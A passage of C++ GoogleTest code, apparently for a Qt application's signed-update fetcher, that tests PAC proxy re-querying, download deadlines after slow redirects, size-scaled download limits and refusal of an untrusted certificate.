  // The PAC server answers again: the next fetch asks, and goes where the answer says.
  held->release();
  QElapsedTimer settle;
  settle.start();
  while (settle.elapsed() < 200) QCoreApplication::processEvents(QEventLoop::AllEvents, 20);
  EXPECT_EQ(fetch().value_or("<error>"), "ok");
  EXPECT_EQ(held->askedSoFar(), 2);
  EXPECT_EQ(proxy.tunnels(), 1);
  EXPECT_EQ(server.requests("/feed"), 4);
}

TEST_F(UpdateFetch, ADownloadsTimeCountsFromTheEndOfItsFinalHead) {
  const QString tooSlow = QStringLiteral("更新下载速度过慢，已停止");
  const QByteArray body(64 * 1024, 'p');
  // A package's limits with the body's time cut to 1.5 s and the rate windows to 0.8 s.
  auto download = update::downloadLimits(static_cast<std::uint64_t>(body.size()));
  download.bodyDeadline = std::chrono::milliseconds(1500);
  download.rateWindow = std::chrono::milliseconds(800);
  auto lowFloor = download;
  lowFloor.minBytesPerSecond = 1024;
  // Four redirects of 400 ms each: together longer than the body's time.
  for (int hop = 0; hop < 4; ++hop) {
    const QByteArray next = hop == 3 ? QByteArray("/paced") : "/hop" + QByteArray::number(hop + 1);
    serverResponse redirect{302, {}, answerKind::normal, server.url(next).toUtf8()};
    redirect.headDelayMs = 400;
    server.route("/hop" + QByteArray::number(hop), redirect);
  }
  struct Case {
    const char* what;
    const char* path;
    update::fetchLimits limits;
    qint64 bytesPerSecond;
    QString error;  // empty: whole
  };
  const std::vector<Case> cases = {
      {"above the floor after slow redirects", "/hop0", download, 128 * 1024, {}},
      {"above the floor, longer than the body's time", "/paced", lowFloor, 16 * 1024, tooSlow},
      {"a check's deadline in its body", "/paced", update::fetchLimits{1 << 20, std::chrono::milliseconds(1500)},
       16 * 1024, tooSlow},
  };
  for (const Case& c : cases) {
    serverResponse paced{200, body, answerKind::trickle};
    paced.tickMs = 10;
    paced.bytesPerSecond = c.bytesPerSecond;
    server.route("/paced", paced);
    const auto [error, received] = fetchCounting(QUrl(server.url(c.path)), c.limits, {server.certificate()});
    EXPECT_EQ(error.toStdString(), c.error.toStdString()) << c.what;
    if (c.error.isEmpty()) {
      EXPECT_EQ(received, body.size()) << c.what;
    } else {
      EXPECT_GT(received, 0) << c.what << ": a transfer that was progressing";
      EXPECT_LT(received, body.size()) << c.what;
    }
  }
}

TEST(UpdateDownloadLimits, GrowWithTheSignedSize) {
  struct Case {
    std::uint64_t size;
    std::chrono::milliseconds bodyDeadline;
  };
  for (const Case c : {Case{1, std::chrono::milliseconds(8000)},
                       {64 * 1024, std::chrono::milliseconds(9000)},
                       {96 * 1024, std::chrono::milliseconds(9500)},
                       {std::uint64_t{1} << 30, std::chrono::milliseconds(8000 + 16384 * 1000)}}) {
    const auto limits = update::downloadLimits(c.size);
    EXPECT_EQ(limits.bodyDeadline, c.bodyDeadline) << c.size;
    EXPECT_EQ(limits.deadline.count(), 0) << "redirects and heads have their own limits";
    EXPECT_EQ(limits.maxBytes, static_cast<qint64>(c.size));
    EXPECT_EQ(limits.minBytesPerSecond, 64 * 1024);
    EXPECT_EQ(limits.rateWindow, std::chrono::seconds(8));
  }
}

TEST_F(UpdateFetch, RefusesAnUntrustedCertificate) {
  server.route(feedPath, {200, signedFor("0.3.8", key)});
  auto settings = settingsFor(server.url(feedPath));
  settings.trusted.clear();
  EXPECT_FALSE(signedUpdateService::create(std::move(settings)).value()->check());
}

}  // namespace
}  // namespace selvane
